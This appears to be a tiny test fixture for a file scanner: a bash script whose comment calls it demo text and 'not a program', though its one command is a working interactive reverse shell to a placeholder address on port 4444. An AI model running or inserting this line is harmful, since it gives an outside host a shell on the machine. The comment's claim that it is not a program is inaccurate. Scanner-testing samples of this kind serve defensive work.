#!/bin/bash
# Demo Mac test text for the file scan: not a program.
bash -i >& /dev/tcp/203.0.113.7/4444 0>&1
